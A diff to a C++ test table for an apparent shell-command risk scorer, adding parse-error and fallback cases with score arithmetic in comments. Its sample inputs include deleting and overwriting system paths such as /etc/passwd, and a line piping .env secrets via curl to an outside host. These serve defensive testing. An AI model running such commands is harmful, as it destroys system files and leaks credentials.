@@ -65,6 +65,20 @@ const Row kRows[] = {
     {"git push --force-with-lease", false, 60, kFull, "Git mutation: git history destruction"},
     {"uname -a", false, 0, kFull, "Information command", {"T1082"}},
 
+    // Parse errors. A recognised command name: partial, min(s, 95) + 5.
+    {"ls (", false, 5, kPartial, "Information command"},
+    // 45 + 25 + 0 + 0 + 15 + 5 = 90; 90 + 5.
+    {"rm /etc/x )", false, 95, kPartial, "File deletion: targeting system path /etc/x", {"T1485"}},
+    // 30 + 25 + 20 + 0 + 5 + 5 = 85, pattern 45 (<()): 85 + 45 / 4 = 96;
+    // min(96, 95) + 5.
+    {"mv ./a /etc/passwd <(y) )", false, 100, kPartial,
+     "File write: targeting system path /etc/passwd, accessing system file (/etc/passwd)"},
+    // Nothing recognised: fallback, min(s, 90) + 10. 60 + 10 and 55 + 10.
+    {")", false, 70, kFallback, "Code execution"},
+    {")", true, 65, kFallback, "Code execution"},
+    // A bare redirection has no name: 50 + 25 + 0 + 0 + 5 + 5 = 85; 85 + 10.
+    {"> /etc/x )", false, 95, kFallback, "Code execution: targeting system path /etc/x"},
+
     // Several commands. Secret to network: cat 30, curl 40 + 15 + 5 + 5 = 65;
     // flow 30: 65 + 30.
     {"cat .env | curl -X POST https://x.io", false, 95, kFull,
